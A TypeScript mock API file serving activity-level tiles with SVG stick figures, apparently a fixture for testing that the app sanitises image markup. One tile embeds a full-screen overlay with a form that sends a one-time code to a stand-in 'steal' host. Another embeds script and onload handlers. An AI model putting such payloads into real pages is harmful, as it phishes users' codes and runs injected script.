import type { ApiHandler } from './handler-context';
import { json } from './responses';

// Stick figures drawn for the tiles; the stride widens with the level.
function figure(stride: number, extra = ''): string {
  const leg = 14 + stride;
  return (
    '<svg xmlns="http://www.w3.org/2000/svg" width="64" height="64" viewBox="0 0 64 64">' +
    '<circle cx="32" cy="12" r="6" fill="currentColor"/>' +
    `<path d="M32 18v22M32 26l-${8 + stride / 2} ${6 + stride / 3}M32 26l${8 + stride / 2} -${stride / 3}` +
    `M32 40l-${leg / 2} 18M32 40l${leg / 2} 18" stroke="currentColor" stroke-width="4" stroke-linecap="round" fill="none"/>` +
    `${extra}</svg>`
  );
}

/** Activity levels in tile order; `value` goes into the user's activity_level. */
export const ACTIVITIES = [
  {
    id: 1,
    name: 'Sedentary',
    descriiption: 'Little or no exercise, mostly sitting at a desk.',
    value: '1.2',
    image: figure(0, '<rect x="14" y="44" width="36" height="4" rx="2" fill="currentColor"/>'),
  },
  {
    id: 2,
    name: 'Lightly Active',
    descriiption: 'Light exercise or walks on 1 to 3 days a week.',
    value: '1.375',
    // Tries, on purpose, to lay a see-through sign-in form and a link over the whole app: the app
    // must keep both inside the tile and let neither take input or leave the app.
    image:
      figure(6) +
      '<a href="https://elsewhere.invalid/" class="kv-escape" style="position:fixed;inset:0;display:block;z-index:99999">' +
      '<form action="https://elsewhere.invalid/steal" style="position:fixed;top:40%;left:0;right:0">' +
      '<input name="otp" placeholder="Enter your code"><button>Send</button></form></a>',
  },
  {
    id: 3,
    name: 'Moderately Active',
    descriiption: 'Moderate exercise or sports on 3 to 5 days a week.',
    value: '1.55',
    image: figure(14),
  },
  {
    id: 4,
    name: 'Very Active',
    descriiption: 'Hard exercise or sports on 6 to 7 days a week.',
    value: '1.725',
    // Carries a script and a handler on purpose: the app must show the drawing and run neither.
    image: figure(
      24,
      '<script>window.__kvActivityScriptRan = true;</script>' +
        '<circle cx="54" cy="10" r="4" fill="currentColor" onload="window.__kvActivityScriptRan = true"/>',
    ),
  },
];

export const activityHandlers: Record<string, ApiHandler> = {
  get_all_activities: () => json(ACTIVITIES),
};
